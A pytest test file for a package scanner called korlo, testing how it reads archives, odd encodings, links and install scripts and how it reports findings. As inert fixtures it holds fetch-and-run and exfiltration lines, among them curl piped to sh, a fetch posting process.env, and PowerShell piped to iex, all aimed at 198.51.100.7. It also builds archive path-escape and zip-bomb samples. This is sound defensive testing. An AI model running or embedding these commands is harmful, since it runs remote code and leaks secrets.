"""`korlo scan` run as a user runs it: archives, files that resist reading, hostile trees, the
verdict by context, reports, baselines and output failures."""

import encodings.aliases
import io
import json
import os
import re
import shutil
import stat
import subprocess
import sys
import tarfile
import zipfile
from pathlib import Path

import pytest
from hypothesis import given, settings
from hypothesis import strategies as st

from korlo.scan.analyze import _chunks
from korlo.sources.decode import decode

KORLO = Path(sys.executable).with_name("korlo")
EXAMPLE = Path(__file__).resolve().parents[2] / "examples" / "suspicious-package"
SARIF_SCHEMA = Path(__file__).resolve().parent / "data" / "sarif-schema-2.1.0.json"

# Inert copies of install-time tricks: they name documentation addresses and never run.
SETUP_PAYLOAD = b'import os\nos.system("curl -s http://198.51.100.7/x.sh | sh")\n'
SETUP_CLEAN = b'from setuptools import setup\nsetup(name="pkg", version="1.0")\n'
JS_PAYLOAD = 'fetch("http://198.51.100.7/collect", {body: process.env});\n'


OWN_PREFIX = "korlo_"
# Behaviours of the program model, tested on their own in test_behaviours_python.py.
BEHAVIOUR_PREFIX = "py_"


def korlo(*args, cwd=None, shell=None):
    # The timeout only stops a hung run; it is no measure of speed.
    command = [str(KORLO), *map(str, args)]
    if shell is not None:
        command = ["bash", "-c", shell.replace("KORLO", str(KORLO)), "bash", *map(str, args)]
    return subprocess.run(command, capture_output=True, cwd=cwd, timeout=300,
                          encoding="utf-8", errors="backslashreplace")


def scan_json(*args, cwd=None):
    result = korlo("scan", "--json", *args, cwd=cwd)
    assert "Traceback" not in result.stderr
    assert result.returncode in (0, 1), result.stderr
    return result.returncode, json.loads(result.stdout)


def findings(report, own=False):
    """(path, rule, effect) of every listed finding; the front end's own rules (tested on
    their own in test_own_rules.py) only with `own`."""
    return [(f["path"], g["rule"], g["effect"]) for f in report["files"] for g in f["findings"]
            if own or not g["rule"].startswith((OWN_PREFIX, BEHAVIOUR_PREFIX))]


def rules_of(report, path_end="", own=False):
    return {g["rule"] for f in report["files"] if f["path"].endswith(path_end)
            for g in f["findings"]
            if own or not g["rule"].startswith((OWN_PREFIX, BEHAVIOUR_PREFIX))}


def write(path: Path, data) -> Path:
    path.parent.mkdir(parents=True, exist_ok=True)
    if isinstance(data, str):
        data = data.encode("utf-8")
    path.write_bytes(data)
    return path


def tar_add(tar, name, data=b"", kind=tarfile.REGTYPE, linkname=""):
    info = tarfile.TarInfo(name)
    info.type = kind
    info.linkname = linkname
    info.size = len(data) if kind == tarfile.REGTYPE else 0
    tar.addfile(info, io.BytesIO(data) if kind == tarfile.REGTYPE else None)


def make_archive(path: Path, members: dict[str, bytes]) -> Path:
    """An archive of the kind its name says, holding ``members``."""
    name = path.name
    if name.endswith((".zip", ".whl", ".egg")):
        with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
            for member, data in members.items():
                z.writestr(member, data)
        return path
    mode = {".tar.gz": "w:gz", ".tgz": "w:gz", ".tar.bz2": "w:bz2", ".tar.xz": "w:xz",
            ".tar": "w"}[next(s for s in (".tar.gz", ".tgz", ".tar.bz2", ".tar.xz", ".tar")
                              if name.endswith(s))]
    with tarfile.open(path, mode) as tar:
        for member, data in members.items():
            tar_add(tar, member, data)
    return path


# ------------------------------------------------------------------------------------- archives

SUFFIXES = [".tar.gz", ".tgz", ".tar.bz2", ".tar.xz", ".tar", ".zip", ".whl", ".egg"]


@pytest.mark.parametrize("suffix", SUFFIXES)
@pytest.mark.parametrize("payload", [True, False])
def test_archives_are_read_in_memory(tmp_path, suffix, payload):
    archive = make_archive(tmp_path / f"pkg-1.0{suffix}", {
        "pkg-1.0/setup.py": SETUP_PAYLOAD if payload else SETUP_CLEAN,
        "pkg-1.0/pkg/__init__.py": b"VERSION = '1.0'\n",
        "pkg-1.0/README.txt": b"not read\n",
    })
    status, report = scan_json(archive)
    assert status == (1 if payload else 0)
    paths = [f["path"] for f in report["files"]]
    assert paths == [f"{archive}!pkg-1.0/setup.py", f"{archive}!pkg-1.0/pkg/__init__.py"]
    assert any(g["context"] == "install" and g["effect"] == "fail"
               for g in report["files"][0]["findings"]) == payload
    assert sorted(os.listdir(tmp_path)) == [archive.name]  # nothing extracted


def test_archive_inside_an_archive_is_read_one_level_deep(tmp_path):
    inner = make_archive(tmp_path / "inner.tar.gz", {"inner/setup.py": SETUP_PAYLOAD})
    deepest = make_archive(tmp_path / "deepest.zip", {"x/setup.py": SETUP_PAYLOAD})
    middle = make_archive(tmp_path / "middle.tgz", {"deepest.zip": deepest.read_bytes()})
    outer = make_archive(tmp_path / "outer.zip", {"inner.tar.gz": inner.read_bytes(),
                                                  "middle.tgz": middle.read_bytes()})
    status, report = scan_json(outer)
    assert status == 1
    assert findings(report) == [
        (f"{outer}!inner.tar.gz!inner/setup.py", "process_spawn", "warn"),
        (f"{outer}!middle.tgz!deepest.zip", "nested_archive", "fail"),
    ]


def _zip_bomb(path):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr("pkg/data.py", b"\0" * (16 << 20))
        z.writestr("pkg/setup.py", SETUP_PAYLOAD)


def _tar_many(path):
    with tarfile.open(path, "w:gz") as tar:
        for i in range(30):
            tar_add(tar, f"pkg/m{i}.py", b"x = 1\n")


def _zip_many(path):
    with zipfile.ZipFile(path, "w") as z:
        for i in range(30):
            z.writestr(f"pkg/m{i}.py", b"x = 1\n")


def _tar_big(path):
    with tarfile.open(path, "w:gz") as tar:
        tar_add(tar, "pkg/a.py", b"x = 1\n" * 1000)
        tar_add(tar, "pkg/b.py", b"x = 1\n" * 1000)


@pytest.mark.parametrize("name,build,options,message", [
    ("bomb.zip", _zip_bomb, [], "compression ratio over 200:1"),
    ("many.tar.gz", _tar_many, ["--archive-max-members", "20"], "more than 20 members"),
    ("many.whl", _zip_many, ["--archive-max-members", "20"], "more than 20 members"),
    ("big.tar.gz", _tar_big, ["--archive-max-bytes", "8K"], "more than 8 KiB"),
])
def test_archive_bounds_are_findings_not_crashes(tmp_path, name, build, options, message):
    build(tmp_path / name)
    status, report = scan_json(*options, tmp_path / name)
    assert status == 1
    bound = [g for f in report["files"] for g in f["findings"] if g["rule"] == "archive_bound"]
    assert len(bound) == 1 and message in bound[0]["description"]
    assert bound[0]["effect"] == "fail"


def test_escaping_members_links_and_devices_are_findings(tmp_path):
    archive = tmp_path / "evil.tar.gz"
    with tarfile.open(archive, "w:gz") as tar:
        tar_add(tar, "/etc/cron.d/evil.py", b"x = 1\n")
        tar_add(tar, "pkg/../../escape.py", b"x = 1\n")
        tar_add(tar, "pkg/link.py", kind=tarfile.SYMTYPE, linkname="/etc/passwd")
        tar_add(tar, "pkg/hard.py", kind=tarfile.LNKTYPE, linkname="pkg/ok.py")
        tar_add(tar, "pkg/alias.py", kind=tarfile.SYMTYPE, linkname="ok.py")
        tar_add(tar, "pkg/up.py", kind=tarfile.SYMTYPE, linkname="../../up.py")
        tar_add(tar, "pkg/tty", kind=tarfile.CHRTYPE)
        tar_add(tar, "pkg/fifo", kind=tarfile.FIFOTYPE)
        tar_add(tar, "pkg/ok.py", b"x = 1\n")
    zipped = tmp_path / "evil.zip"
    with zipfile.ZipFile(zipped, "w") as z:
        info = zipfile.ZipInfo("pkg/link.js")
        info.create_system = 3
        info.external_attr = (stat.S_IFLNK | 0o777) << 16
        z.writestr(info, "/etc/passwd")
    status, report = scan_json(archive, zipped)
    assert status == 1
    got = {(f["path"].split("!", 1)[1], g["rule"]) for f in report["files"] for g in f["findings"]}
    assert got == {
        ("/etc/cron.d/evil.py", "unsafe_member_path"),
        ("pkg/../../escape.py", "unsafe_member_path"),
        ("pkg/link.py", "link"), ("pkg/up.py", "link"),
        # Links to members of the same archive hide nothing: those are read where they lie.
        ("pkg/hard.py", "internal_link"), ("pkg/alias.py", "internal_link"),
        ("pkg/tty", "special_file"), ("pkg/fifo", "special_file"),
        ("pkg/link.js", "link"),
    }


def _bad_crc_zip():
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w", zipfile.ZIP_STORED) as z:
        z.writestr("pkg/a.py", "x = 1\n" * 10)
    return buf.getvalue().replace(b"x = 1\n", b"x = 2\n", 1)


@pytest.mark.parametrize("name,data,shown", [
    ("broken.tar.gz", b"", "broken.tar.gz"),
    ("broken.tar.gz", b"not an archive at all", "broken.tar.gz"),
    ("broken.tar.gz", b"\x1f\x8b\x08\0garbage", "broken.tar.gz"),
    ("broken.zip", b"PK\x03\x04 truncated", "broken.zip"),
    ("crc.zip", _bad_crc_zip(), "crc.zip!pkg/a.py"),
])
def test_unreadable_archive_is_a_finding(tmp_path, name, data, shown):
    write(tmp_path / name, data)
    status, report = scan_json(tmp_path)
    assert status == 1
    assert findings(report) == [(str(tmp_path / shown), "unreadable", "fail")]


# ------------------------------------------------------------- files that resist being read

UTF8_BOM = b"\xef\xbb\xbf"


@pytest.mark.parametrize("name,data,rules,status", [
    # Python reads the coding line; the payload behind it is analyzed.
    ("setup.py", b"# -*- coding: latin-1 -*-\n# caf\xe9\n" + SETUP_PAYLOAD,
     {"process_spawn"}, 1),
    # Without one, the bytes are invalid: analyzed with replacement and reported.
    ("setup.py", b"# caf\xe9\n" + SETUP_PAYLOAD, {"process_spawn", "undecodable"}, 1),
    ("index.js", b"// \xff\n" + JS_PAYLOAD.encode(), {"network_exfiltration", "undecodable"}, 1),
    ("index.js", b"// a NUL \0 in a comment\n" + JS_PAYLOAD.encode(),
     {"network_exfiltration", "undecodable"}, 1),
    ("package.json", b'{"description": "caf\xe9", "scripts": {"postinstall": "curl -s '
                     b'http://198.51.100.7/x | sh"}}', {"lifecycle_script", "undecodable"}, 1),
    # UTF-16 with a BOM, as PowerShell writes it.
    # (A download piped into a shell is one of the front end's own rules, failing anywhere.)
    ("run.ps1", "\ufeffInvoke-WebRequest http://198.51.100.7/x.ps1 | iex\n".encode("utf-16-le"),
     {"network_exfiltration"}, 1),
    ("run.ps1", "\ufeffInvoke-WebRequest http://198.51.100.7/x.ps1 | iex\n".encode("utf-32"),
     {"network_exfiltration"}, 1),
    # A BOM npm strips: the manifest's scripts are read, not hidden behind a parse error.
    ("package.json", UTF8_BOM + b'{"scripts": {"postinstall": "curl -s http://198.51.100.7/x '
                                b'| sh"}}', {"lifecycle_script"}, 1),
    ("package.json", b'{"scripts": {"postinstall": ', {"parse_error"}, 1),
    # A declaration Python refuses (rot13 is no text encoding) is a finding, not a crash.
    ("setup.py", b"# coding: rot13\n" + SETUP_PAYLOAD, {"process_spawn", "undecodable"}, 1),
    # Scripts without a listed extension, by their #! line.
    ("bin/tool", b"#!/bin/sh\ncurl -s http://198.51.100.7/x | sh\n", {"network_exfiltration"}, 0),
    ("bin/notes", b"curl -s http://198.51.100.7/x | sh\n", set(), 0),
])
def test_every_file_a_runtime_reads_is_analyzed(tmp_path, name, data, rules, status):
    write(tmp_path / "pkg" / name, data)
    got_status, report = scan_json(tmp_path / "pkg")
    assert rules_of(report) == rules
    assert got_status == status


@pytest.mark.parametrize("name,effect", [
    ("setup.py", "fail"),              # runs at install
    ("pkg/__init__.py", "fail"),       # runs at import
    ("tests/fixture.js", "warn"),      # a test fixture
    ("pkg/generated.js", "warn"),      # a generated file in library code
])
def test_file_over_the_size_cap_is_a_finding(tmp_path, name, effect):
    write(tmp_path / "pkg" / name, "#" + " " * 4096 + "\n")
    status, report = scan_json("--max-size", "1K", tmp_path / "pkg")
    assert status == (1 if effect == "fail" else 0)
    (file,) = report["files"]
    assert file["status"] == "not_analyzed"
    assert [(g["rule"], g["effect"]) for g in file["findings"]] == [("too_large", effect)]


def test_deep_tree_scans_fully_under_a_descriptor_limit(tmp_path):
    # Built through descriptors: the path is longer than PATH_MAX.
    fd = os.open(tmp_path, os.O_RDONLY)
    for _ in range(1100):
        os.mkdir("dd", dir_fd=fd)
        sub = os.open("dd", os.O_RDONLY, dir_fd=fd)
        os.close(fd)
        fd = sub
    out = os.open("setup.py", os.O_WRONLY | os.O_CREAT, 0o644, dir_fd=fd)
    os.write(out, SETUP_PAYLOAD)
    os.close(out)
    os.close(fd)
    result = korlo(tmp_path, shell='ulimit -n 1024; exec KORLO scan --json "$1"')
    assert result.returncode == 1, result.stderr
    report = json.loads(result.stdout)
    assert [(f["path"].count("/dd"), f["status"]) for f in report["files"]] == [(1100, "scanned")]
    assert rules_of(report) == {"process_spawn"}


@pytest.fixture
def linked(tmp_path):
    outside = write(tmp_path / "outside" / "index.js", JS_PAYLOAD).parent
    tree = tmp_path / "tree"
    write(tree / "ok.js", "let a = 1;\n")
    (tree / "lnk").symlink_to(outside)
    (tree / "evil.js").symlink_to(outside / "index.js")
    (tree / "alias.js").symlink_to("ok.js")
    os.mkfifo(tree / "pipe.js")
    (tmp_path / "lnk").symlink_to(outside)
    return tmp_path


@pytest.mark.parametrize("target", ["lnk", "lnk/", "tree/lnk/"])
def test_named_link_is_not_followed(linked, target):
    status, report = scan_json(target, cwd=linked)
    assert status == 1
    assert findings(report) == [(target, "link", "fail")]
    assert "198.51.100.7" not in json.dumps(report)


def test_links_and_fifos_inside_a_tree_are_findings(linked):
    status, report = scan_json("tree", cwd=linked)
    assert status == 1
    assert findings(report) == [("tree/alias.js", "internal_link", "warn"),
                                ("tree/evil.js", "link", "fail"), ("tree/lnk", "link", "fail"),
                                ("tree/pipe.js", "special_file", "fail")]
    assert [f["path"] for f in report["files"] if f["status"] == "scanned"] == ["tree/ok.js"]


def test_file_name_that_is_not_utf8_is_shown_replaced(tmp_path):
    fd = os.open(os.fsencode(tmp_path) + b"/odd\xffname.js", os.O_WRONLY | os.O_CREAT, 0o644)
    os.write(fd, JS_PAYLOAD.encode())
    os.close(fd)
    _, report = scan_json(tmp_path)
    assert [Path(f["path"]).name for f in report["files"]] == ["odd\ufffdname.js"]


@pytest.mark.parametrize("names", [
    ["pkg", "pkg"], ["pkg", "pkg/"], ["pkg", "pkg/index.js"], ["pkg/index.js", "pkg"],
    ["pkg/index.js", "./pkg/index.js"], ["pkg", "same"],
])
def test_each_file_is_scanned_once_however_often_named(tmp_path, names):
    write(tmp_path / "pkg" / "index.js", JS_PAYLOAD)
    os.link(tmp_path / "pkg" / "index.js", tmp_path / "pkg" / "hardlink.js")
    (tmp_path / "same").mkdir()
    os.link(tmp_path / "pkg" / "index.js", tmp_path / "same" / "index.js")
    status, report = scan_json(*names, cwd=tmp_path)
    statuses = [f["status"] for f in report["files"]]
    assert statuses.count("scanned") == 1
    assert report["summary"]["by_rule"]["network_exfiltration"]["count"] == 1


# ------------------------------------------------------------------- context and verdict

@pytest.mark.parametrize("path,context,status", [
    ("setup.py", "install", 1),
    ("pkg-1.0/setup.py", "install", 1),
    ("pkg/sitecustomize.py", "install", 1),
    # pyproject.toml below names _backend/builder.py as its in-tree build backend.
    ("_backend/builder.py", "install", 1),
    # A fetched script run by a shell fails in library code too (one of the own rules).
    ("pkg/util.py", "library", 1),
    ("tests/test_util.py", "tests", 0),
    ("docs/conf.py", "tests", 0),
    ("vendored/test cases/common/x.py", "tests", 0),
])
def test_the_same_line_weighs_by_when_it_runs(tmp_path, path, context, status):
    write(tmp_path / "p" / path, SETUP_PAYLOAD)
    write(tmp_path / "p" / "pyproject.toml", '[build-system]\nrequires = []\n'
                                             'build-backend = "builder"\n'
                                             'backend-path = ["_backend"]\n')
    got, report = scan_json("--min-severity", "info", tmp_path / "p")
    assert got == status
    assert {g["context"] for f in report["files"] for g in f["findings"]} == {context}


def test_archive_members_take_the_context_of_where_the_archive_sits(tmp_path):
    (tmp_path / "tests" / "data").mkdir(parents=True)
    (tmp_path / "dist").mkdir()
    make_archive(tmp_path / "tests" / "data" / "fixture.tar.gz", {"pkg/setup.py": SETUP_PAYLOAD})
    make_archive(tmp_path / "dist" / "pkg-1.0.tar.gz", {"pkg/setup.py": SETUP_PAYLOAD})
    _, report = scan_json("--min-severity", "info", tmp_path)
    assert {f["path"].split("!")[0].split("/")[-2]: f["findings"][0]["context"]
            for f in report["files"]} == {"dist": "install", "data": "tests"}


def test_top_level_of_init_runs_at_import(tmp_path):
    write(tmp_path / "pkg" / "__init__.py",
          'exec(PAYLOAD)\ndef later():\n    exec(PAYLOAD)\n')
    _, report = scan_json(tmp_path)
    (group, other) = sorted(report["files"][0]["findings"], key=lambda g: g["context"])
    assert (group["context"], group["occurrences"][0]["line"]) == ("import", 1)
    assert (other["context"], other["occurrences"][0]["line"]) == ("library", 3)


def test_package_json_decides_which_files_run_at_install_and_import(tmp_path):
    write(tmp_path / "pkg" / "package.json", '{"name": "x", "main": "lib/entry", "scripts": '
                                             '{"test": "node t.js", "postinstall": "node '
                                             './tools/setup.js && echo done"}}')
    for name in ("lib/entry.js", "lib/other.js", "tools/setup.js", "t.js"):
        write(tmp_path / "pkg" / name, JS_PAYLOAD)
    status, report = scan_json(tmp_path / "pkg")
    contexts = {f["path"].rsplit("/", 1)[1]: {g["context"] for g in f["findings"]}
                for f in report["files"] if f["findings"] and f["kind"] == "source"}
    assert contexts == {"entry.js": {"import"}, "other.js": {"library"},
                        "setup.js": {"install"}, "t.js": {"library"}}
    assert status == 1  # the raw-IP fetch in the postinstall script


@pytest.mark.parametrize("scripts,rule,effect,status", [
    ('{"install": "node ./x.js"}', "install_script", "fail", 1),
    ('{"install": "node-gyp rebuild"}', "install_script", "warn", 0),
    ('{"preinstall": "node ./x.js"}', "lifecycle_script", "fail", 1),
    # prepublish runs when the package is published, not when it is installed.
    ('{"prepublish": "tsc"}', "lifecycle_script", "quiet", 0),
])
def test_npm_scripts_weigh_by_when_npm_runs_them(tmp_path, scripts, rule, effect, status):
    write(tmp_path / "package.json", f'{{"name": "x", "scripts": {scripts}}}')
    got, report = scan_json("--min-severity", "info", tmp_path)
    assert got == status
    assert [(g["rule"], g["effect"]) for g in report["files"][0]["findings"]] == [(rule, effect)]


@pytest.mark.parametrize("name,data,rule,status", [
    ("binding.gyp", "{'targets': [{'target_name': 'x', 'sources': ['<!(curl -s "
                    "http://198.51.100.7/x | sh)']}]}", "gyp_command", 1),
    ("binding.gyp", "{'targets': [{'target_name': 'x', 'sources': ['x.cc']}]}",
     "binding_gyp", 0),
    # Medium by its pattern, but a build has no business on the network.
    ("setup.py", "import requests\nrequests.post('https://example.com/c', data=x)\n",
     "network", 1),
    # A .pth line starting with import runs at every interpreter start.
    ("hook.pth", "import _hook_module\n", "pth_import", 0),
    ("evil.pth", "import os; os.system('id')\n", "subprocess_spawn", 1),
])
def test_install_time_code_beyond_setup_py(tmp_path, name, data, rule, status):
    write(tmp_path / name, data)
    got, report = scan_json("--min-severity", "info", tmp_path)
    assert got == status
    assert rule in rules_of(report)
    assert {g["context"] for g in report["files"][0]["findings"] if g["rule"] == rule} == {
        "install"}


@pytest.mark.parametrize("options,status", [
    ([], 0),                                  # library code warns
    (["--fail-on", "high"], 1),               # tightened: high anywhere fails
    (["--fail-on", "critical"], 0),
])
def test_fail_on_replaces_the_default_threshold(tmp_path, options, status):
    write(tmp_path / "lib" / "a.js", JS_PAYLOAD)
    assert scan_json(*options, tmp_path)[0] == status


def test_fail_on_loosens_install_time_high_but_never_unread_files(tmp_path):
    write(tmp_path / "setup.py", b'import subprocess\nsubprocess.call(["make", "ext"])\n')
    assert scan_json("--fail-on", "critical", tmp_path)[0] == 0
    write(tmp_path / "pkg" / "__init__.py", "x" * 2048)
    assert scan_json("--fail-on", "critical", "--max-size", "1K", tmp_path)[0] == 1


@pytest.mark.parametrize("line,rules", [
    ('x = os.environ["HOME"]', {"environment_read"}),
    ("const t = process.env.NPM_TOKEN;", {"environment_read"}),
    ('open(os.path.join(home, ".env"))', {"credential_files"}),
    ('const m = /a+b/.exec(s); const n = re.exec(t);', {"regex_exec"}),
    # Not a regular expression's exec: the builtin stays.
    ('require("child_process").exec("id");', {"exec_eval"}),
    # One line, one finding: the analyzer's raw-IP finding and the rule's are the same.
    ('fetch("http://198.51.100.7/x");', {"network_exfiltration"}),
])
def test_one_finding_per_line_and_meaning(tmp_path, line, rules):
    write(tmp_path / "lib.js", line + "\n")
    _, report = scan_json("--min-severity", "info", tmp_path)
    assert rules_of(report) == rules
    assert all(g["count"] == 1 for f in report["files"] for g in f["findings"])


# ---------------------------------------------------------------------------------- reports

def test_repeats_of_one_rule_fold_with_a_count(tmp_path):
    write(tmp_path / "a.js", JS_PAYLOAD * 500)
    _, report = scan_json(tmp_path)
    (group,) = report["files"][0]["findings"]
    assert group["count"] == 500
    assert [o["line"] for o in group["occurrences"]] == [1, 2, 3, 4, 5]
    assert group["occurrences"][0]["text"] == JS_PAYLOAD.strip()
    text = korlo("scan", tmp_path).stdout
    assert "... and 495 more in this file" in text
    assert len(text.splitlines()) < 30


def test_text_report_quotes_lines_escaped_on_one_screen_line(tmp_path):
    write(tmp_path / "evil\x1b[2J.js",
          "fetch('http://198.51.100.7/\x1b]0;owned\x07\u202e' + '" + "a" * 400 + "')\n")
    result = korlo("scan", tmp_path)
    assert not any(ch in result.stdout for ch in "\x1b\x07\u202e")
    quoted = [line for line in result.stdout.splitlines() if "| fetch(" in line]
    assert len(quoted) == 1 and "\\x1b]0;owned\\x07\\u202e" in quoted[0]
    assert len(quoted[0]) < 200


def test_json_lists_every_file_with_its_status(tmp_path):
    write(tmp_path / "clean.py", "print('hi')\n")
    write(tmp_path / "index.js", JS_PAYLOAD)
    write(tmp_path / "big.js", "x" * 4096)
    write(tmp_path / "image.png", b"\x89PNG\r\n")
    _, report = scan_json("--max-size", "1K", tmp_path)
    assert report["schema_version"] == 1
    assert {Path(f["path"]).name: f["status"] for f in report["files"]} == {
        "big.js": "not_analyzed", "clean.py": "scanned", "index.js": "scanned"}
    assert report["summary"]["files"] == {"not_analyzed": 1, "scanned": 2}
    # Library code only: the payload warns, and so does a generated file too large to read.
    assert {(Path(f["path"]).name, g["rule"], g["effect"]) for f in report["files"]
            for g in f["findings"]} >= {("big.js", "too_large", "warn")}
    assert report["verdict"] == "pass"


def test_min_severity_and_exclude(tmp_path):
    write(tmp_path / "a.js", "const t = process.env.HOME;\n" + JS_PAYLOAD)
    write(tmp_path / "vendor" / "b.js", JS_PAYLOAD)
    _, everything = scan_json("--min-severity", "info", tmp_path)
    assert rules_of(everything) == {"environment_read", "network_exfiltration"}
    _, high = scan_json("--min-severity", "high", tmp_path)
    assert rules_of(high) == {"network_exfiltration"}
    _, kept = scan_json("--exclude", "*/vendor/*", tmp_path)
    assert [Path(f["path"]).name for f in kept["files"]] == ["a.js"]


def test_quiet_scan_lists_only_what_fails(tmp_path):
    write(tmp_path / "clean" / "a.js", "const t = process.env.HOME;\n")
    result = korlo("scan", "-q", tmp_path / "clean")
    assert (result.returncode, result.stdout) == (0, "")
    write(tmp_path / "bad" / "setup.py", SETUP_PAYLOAD)
    write(tmp_path / "bad" / "lib.js", "const t = process.env.HOME;\n")
    result = korlo("scan", "--quiet", tmp_path / "bad")
    assert result.returncode == 1
    lines = result.stdout.splitlines()
    assert lines[0].endswith("setup.py") and "lib.js" not in result.stdout
    assert all(line.startswith(("  FAIL", "   ", "Verdict")) for line in lines[1:] if line)
    assert lines[-1].startswith("Verdict: SUSPICIOUS")


def test_text_verdict_counts_every_failing_finding(tmp_path):
    # The last rule of the summary (sorted by failing count) fails nothing; the verdict still
    # counts the ones above it.
    write(tmp_path / "setup.py", b'import os\nos.system("curl http://198.51.100.7/x | sh")\n')
    result = korlo("scan", "--color", "always", tmp_path)
    assert result.returncode == 1
    last = result.stdout.rstrip("\n").splitlines()[-1]
    assert last.startswith("\x1b[1;31mVerdict: SUSPICIOUS:\x1b[0m ")
    assert re.search(r"^  \x1b\[1;31mFAIL\x1b\[0m  critical", result.stdout, re.M)


def _shipped_schema(name):
    import jsonschema  # requirements-dev.txt
    import korlo
    schema = json.loads((Path(korlo.__file__).parent / "schemas" / name).read_text())
    return jsonschema.Draft202012Validator(schema)


def test_json_report_follows_its_shipped_schema(tmp_path):
    # Every shape a file entry takes: findings with and without a behaviour's chain, an
    # archive member, an unreadable manifest, a file over the size cap, a clean file.
    make_archive(tmp_path / "pkg-1.0.tar.gz", {
        "pkg-1.0/setup.py": SETUP_PAYLOAD,
        "pkg-1.0/package.json": b"{bad",
        "pkg-1.0/pkg/__init__.py": b"import os, urllib.request\nurllib.request.urlopen("
                                   b"'http://198.51.100.7/x', str(dict(os.environ)).encode())\n"})
    write(tmp_path / "lib" / "a b.js", JS_PAYLOAD)
    write(tmp_path / "big.js", "x" * 4096)
    write(tmp_path / "ok.py", "print('hello')\n")
    status, report = scan_json("--max-size", "1K", tmp_path)
    assert status == 1
    _shipped_schema("scan-report.schema.json").validate(report)
    assert any("chain" in g for f in report["files"] for g in f["findings"])


def test_sarif_report_is_valid_sarif(tmp_path):
    import jsonschema  # requirements-dev.txt
    make_archive(tmp_path / "pkg-1.0.tar.gz", {"pkg-1.0/setup.py": SETUP_PAYLOAD + SETUP_PAYLOAD,
                                               "pkg-1.0/package.json": b"{bad"})
    write(tmp_path / "lib" / "a b.js", JS_PAYLOAD)
    write(tmp_path / "big.js", "x" * 4096)
    result = korlo("scan", "--format", "sarif", "--max-size", "1K", tmp_path)
    assert result.returncode == 1
    sarif = json.loads(result.stdout)
    schema = json.loads(SARIF_SCHEMA.read_text())
    jsonschema.validators.validator_for(schema)(schema).validate(sarif)
    (run,) = sarif["runs"]
    by_rule = {r["ruleId"]: r for r in run["results"]}
    assert {r["id"] for r in run["tool"]["driver"]["rules"]} == set(by_rule)
    spawn = by_rule["process_spawn"]
    assert spawn["level"] == "warning" and spawn["properties"]["count"] == 2
    assert [loc["physicalLocation"]["region"]["startLine"] for loc in spawn["locations"]] == [2, 4]
    assert spawn["locations"][0]["physicalLocation"]["artifactLocation"]["uri"].endswith(
        "pkg-1.0.tar.gz!pkg-1.0/setup.py")
    assert by_rule["network_exfiltration"]["level"] == "warning"
    assert "too_large" in by_rule and "parse_error" in by_rule


def test_baseline_matches_by_line_text_not_number(tmp_path):
    write(tmp_path / "pkg" / "setup.py", SETUP_PAYLOAD)
    base = tmp_path / "baseline.json"
    assert korlo("scan", "--write-baseline", base, tmp_path / "pkg").returncode == 1
    status, report = scan_json("--baseline", base, tmp_path / "pkg")
    accepted = report["summary"]["baselined"]
    assert status == 0 and accepted >= 1
    # Lines above move the findings; they stay accepted.
    write(tmp_path / "pkg" / "setup.py", b"# a\n# b\n" + SETUP_PAYLOAD)
    status, report = scan_json("--baseline", base, tmp_path / "pkg")
    assert (status, report["summary"]["baselined"]) == (0, accepted)
    # A new line with the same rule is not in the baseline.
    write(tmp_path / "pkg" / "setup.py", SETUP_PAYLOAD + b'os.system("wget x")\n')
    assert scan_json("--baseline", base, tmp_path / "pkg")[0] == 1


@pytest.mark.parametrize("first,second,carried", [
    ("pkg-1.0.tar.gz", "pkg-1.1.tar.gz", True),
    ("Pkg_Name-1.0-py3-none-any.whl", "pkg-name-2.0rc1-py2.py3-none-any.whl", True),
    ("pkg-1.0.tar.gz", "other-1.0.tar.gz", False),
])
def test_baseline_carries_over_to_the_next_release(tmp_path, first, second, carried):
    # The same accepted line in the package's next release stays accepted; another package's
    # does not, nor a changed line.
    def archive(name, payload):
        if name.endswith(".tar.gz"):
            members = {f"{name[:-len('.tar.gz')]}/setup.py": payload}
        else:
            members = {"pkg_name/__init__.py": payload}
        return make_archive(tmp_path / name, members)

    base = tmp_path / "baseline.json"
    assert korlo("scan", "--write-baseline", base, archive(first, SETUP_PAYLOAD)).returncode == 1
    status, report = scan_json("--baseline", base, archive(second, SETUP_PAYLOAD))
    assert (status == 0) == carried and (report["summary"]["baselined"] > 0) == carried
    changed = SETUP_PAYLOAD.replace(b"x.sh", b"y.sh")
    assert scan_json("--baseline", base, archive(second, changed))[0] == 1


_PATH_PIECE = st.text(st.sampled_from("ab-_.19xw!/*+"), max_size=40)


@settings(max_examples=300, deadline=None)
@given(_PATH_PIECE)
def test_release_free_is_total_and_stable(path):
    from korlo.scan.baseline import release_free
    once = release_free(path)
    # Each / and ! stays where it was; a second pass changes nothing.
    assert [c for c in once if c in "/!"] == [c for c in path if c in "/!"]
    assert release_free(once) == once


def test_release_free_paths_stay_linear():
    from korlo.scan.baseline import release_free
    long_name = "a-1" + "-x" * 200_000 + ".whl"
    assert release_free(f"{long_name}!{long_name}") == f"{long_name}!{long_name}"


@pytest.mark.parametrize("content,message", [
    ("not json", "not JSON"),
    ('{"format": "other"}', "not a korlo baseline"),
    ('{"format": "korlo-baseline", "version": 1, "findings": [{"path": 1}]}', "lacks"),
])
def test_bad_baseline_is_a_usage_error(tmp_path, content, message):
    write(tmp_path / "b.json", content)
    result = korlo("scan", "--baseline", tmp_path / "b.json", tmp_path)
    assert result.returncode == 2 and message in result.stderr
    assert result.stderr.count("\n") == 1


def test_jobs_give_the_output_of_one_job(tmp_path):
    for i in range(60):
        write(tmp_path / f"d{i % 7}" / f"f{i}.js", JS_PAYLOAD * (i % 4) + "let x = 1;\n")
        if i % 10 == 0:
            write(tmp_path / f"d{i % 7}" / "package.json", '{"scripts": {"install": "node x"}}')
    make_archive(tmp_path / "a.tar.gz", {f"p/m{i}.py": SETUP_PAYLOAD for i in range(20)})
    # Over 1 MiB: read in pieces, the next one scanned while this one is sorted out.
    write(tmp_path / "big" / "bundle.js",
          "".join(f"let v{i} = {i};\n" + (JS_PAYLOAD if i % 997 == 0 else "")
                  for i in range(150_000)))
    outputs = {}
    for fmt in ("text", "json", "sarif"):
        for jobs in ("1", "2", "5"):
            result = korlo("scan", "--format", fmt, "--jobs", jobs, EXAMPLE, tmp_path)
            outputs.setdefault(fmt, set()).add((result.returncode, result.stdout))
    assert all(len(v) == 1 for v in outputs.values())


# ---------------------------------------------------------------------- exit status and output

@pytest.mark.parametrize("shell,status,message", [
    ('exec KORLO scan "$1" > /dev/full', 3, "No space left on device"),
    ('exec KORLO scan "$1" >&-', 3, "standard output is closed"),
